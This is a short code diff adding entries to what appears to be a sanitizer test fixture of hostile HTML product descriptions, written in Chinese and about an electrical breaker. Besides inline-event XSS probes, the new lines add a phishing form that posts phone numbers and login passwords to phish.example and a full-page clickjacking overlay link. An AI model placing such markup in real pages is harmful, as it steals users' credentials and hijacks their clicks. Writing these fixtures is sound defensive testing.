@@ -271,6 +271,8 @@ const HOSTILE_DESC = [
   '<p onclick="alert(3)" style="color:red">动作电流 30mA，分断时间 ≤0.1s。</p>',
   '<p> </p>',
   '<svg onload="alert(4)"></svg>',
+  '<form action="https://phish.example/collect" method="post"><p>填写手机号领取安装补贴</p><input name="phone" placeholder="手机号"><input type="password" name="pwd" placeholder="登录密码"><button type="submit">立即领取</button></form>',
+  '<a href="https://phish.example/" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">点击领取</a>',
   '<p>安装前请断开电源。</p>',
 ].join('')
 
